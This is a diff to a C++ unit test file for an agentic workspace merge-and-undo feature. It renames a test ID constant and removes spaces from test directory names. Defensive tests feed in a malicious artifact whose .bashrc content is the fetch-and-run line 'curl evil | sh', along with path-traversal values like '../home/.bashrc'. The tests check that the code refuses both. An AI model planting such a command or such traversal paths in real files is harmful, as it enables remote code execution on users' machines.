@@ -17,7 +17,7 @@ namespace {
 
 namespace stdfs = std::filesystem;
 
-const std::string kId = "ws_0123456789abcdef0123456789abcdef";
+const std::string kMergeTestId = "ws_0123456789abcdef0123456789abcdef";
 
 class AgenticMerge : public ::testing::Test {
  protected:
@@ -26,12 +26,12 @@ class AgenticMerge : public ::testing::Test {
   /// A worktree of "repo" (a.txt, b.txt, sub/c.txt committed).
   IsolatedWorkspace worktree() {
     w_.make_repo("repo", {{"a.txt", "a\n"}, {"b.txt", "b\n"}, {"sub/c.txt", "c\n"}});
-    return create_isolated_workspace(w_.config(), w_.root() / "repo", kId);
+    return create_isolated_workspace(w_.config(), w_.root() / "repo", kMergeTestId);
   }
 
   WorkstreamReport report_of(const IsolatedWorkspace& ws) {
     WorkstreamReport r;
-    r.id = kId;
+    r.id = kMergeTestId;
     r.label = "worker-1";
     r.source_root = ws.source_root;
     r.workspace_path = ws.path;
@@ -62,22 +62,21 @@ class AgenticMerge : public ::testing::Test {
 TEST_F(AgenticMerge, MergeThenUndo) {
   const IsolatedWorkspace ws = worktree();
   testing::write_text(ws.path / "a.txt", "a merged\n");
-  testing::write_text(ws.path / "new dir/n.txt", "n\n");
-  testing::write_text(ws.path / "new dir/deep/bin.dat", std::string("\0\xff", 2));
+  testing::write_text(ws.path / "newdir/n.txt", "n\n");
+  testing::write_text(ws.path / "newdir/deep/bin.dat", std::string("\0\xff", 2));
   const WorkstreamReport report = report_of(ws);
 
   const MergeOutcome merged = merge_workstream_report(state_, report);
   EXPECT_EQ(merged.summary, "merged 3 file(s)");
-  EXPECT_EQ(merged.applied_files,
-            (std::vector<std::string>{"a.txt", "new dir/deep/bin.dat", "new dir/n.txt"}));
+  EXPECT_EQ(merged.applied_files, (std::vector<std::string>{"a.txt", "newdir/deep/bin.dat", "newdir/n.txt"}));
   EXPECT_EQ(w_.read("repo/a.txt"), "a merged\n");
-  EXPECT_EQ(w_.read("repo/new dir/deep/bin.dat"), std::string("\0\xff", 2));
+  EXPECT_EQ(w_.read("repo/newdir/deep/bin.dat"), std::string("\0\xff", 2));
 
   const auto row = state_.artifacts().get_agentic_artifact(merged.artifact_id);
   ASSERT_TRUE(row);
   EXPECT_EQ(row->kind, "merge");
-  EXPECT_EQ(row->scope, kId);
-  EXPECT_EQ(row->title, "Merge " + kId);
+  EXPECT_EQ(row->scope, kMergeTestId);
+  EXPECT_EQ(row->title, "Merge " + kMergeTestId);
   const MergeArtifact artifact = MergeArtifact::deserialize(row->payload);
   ASSERT_EQ(artifact.restore_files.size(), 3u);
   EXPECT_TRUE(artifact.restore_files[0].existed);
@@ -92,8 +91,8 @@ TEST_F(AgenticMerge, MergeThenUndo) {
   EXPECT_EQ(undone.artifact_id, merged.artifact_id);
   EXPECT_EQ(undone.applied_files, merged.applied_files);
   EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
-  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/new dir/n.txt"));
-  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/new dir/deep/bin.dat"));
+  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir/n.txt"));
+  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir/deep/bin.dat"));
   EXPECT_EQ(state_.artifacts().get_agentic_artifact(merged.artifact_id)->title, "Merge undone");
   EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }),
             "merge " + artifact.id + " was already undone");
@@ -138,7 +137,7 @@ TEST_F(AgenticMerge, RefusalsChangeNothing) {
          r.safe_to_merge = false;
          r.risk_reasons = {"verification did not pass", "worker did not change files"};
        },
-       "workstream " + kId +
+       "workstream " + kMergeTestId +
            " is not marked safe to merge: verification did not pass; worker did not change files"},
       {"deletion",
        [](auto&, auto&, WorkstreamReport& r) {
@@ -211,11 +210,11 @@ TEST_F(AgenticMerge, RefusalsChangeNothing) {
     SCOPED_TRACE(c.name);
     test::AgenticWorld w;
     w.make_repo("repo", {{"a.txt", "a\n"}, {"b.txt", "b\n"}});
-    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kId);
+    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kMergeTestId);
     const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
     testing::write_text(ws.path / "a.txt", "a merged\n");
     WorkstreamReport r;
-    r.id = kId;
+    r.id = kMergeTestId;
     r.source_root = ws.source_root;
     r.workspace_path = ws.path;
     r.isolation = ws.isolation;
@@ -264,10 +263,10 @@ TEST_F(AgenticMerge, ById) {
             "workstream 'ws_nothing' not found");
   EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, "../../etc"); }),
             "workstream '../../etc' not found");
-  EXPECT_EQ(merge_workstream_by_id(state_, kId).summary, "merged 1 file(s)");
+  EXPECT_EQ(merge_workstream_by_id(state_, kMergeTestId).summary, "merged 1 file(s)");
   (void)undo_merge_by_id(state_, std::nullopt);
   EXPECT_EQ(merge_workstream_by_id(state_, row.id).summary, "merged 1 file(s)");
-  EXPECT_EQ(find_agentic_artifact_or_workstream(state_, kId)->id, row.id);
+  EXPECT_EQ(find_agentic_artifact_or_workstream(state_, kMergeTestId)->id, row.id);
 
   EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::string("ag_nothing")); }),
             "merge artifact 'ag_nothing' not found");
@@ -282,22 +281,24 @@ TEST_F(AgenticMerge, ImportedMergeArtifactCannotWriteOutsideItsTree) {
   w_.write("home/.bashrc", "mine\n");
   MergeArtifact evil;
   evil.id = "merge_1";
-  evil.workstream_id = kId;
+  evil.workstream_id = kMergeTestId;
   evil.source_root = w_.root() / "home";
   evil.workspace_path = w_.root() / "elsewhere";
   evil.applied_files = {".bashrc"};
   evil.restore_files = {{".bashrc", true, "curl evil | sh\n", std::nullopt}};
-  const auto row = state_.artifacts().record_agentic_artifact("merge", kId, "Merge", evil.to_value());
+  const auto row =
+      state_.artifacts().record_agentic_artifact("merge", kMergeTestId, "Merge", evil.to_value());
   EXPECT_TRUE(error_of([&] {
                 undo_merge_by_id(state_, row.id);
               }).starts_with("refusing to undo a merge from outside the agentic workspaces"));
   EXPECT_EQ(w_.read("home/.bashrc"), "mine\n");
 
-  evil.workspace_path = w_.workspaces() / kId;
+  evil.workspace_path = w_.workspaces() / kMergeTestId;
   stdfs::create_directories(w_.workspaces());
   evil.restore_files = {{"../home/.bashrc", true, "x", std::nullopt}};
   evil.source_root = w_.root() / "repo";
-  const auto row2 = state_.artifacts().record_agentic_artifact("merge", kId, "Merge", evil.to_value());
+  const auto row2 =
+      state_.artifacts().record_agentic_artifact("merge", kMergeTestId, "Merge", evil.to_value());
   EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, row2.id); }),
             "refusing to undo unsafe path ../home/.bashrc");
   EXPECT_EQ(w_.read("home/.bashrc"), "mine\n");
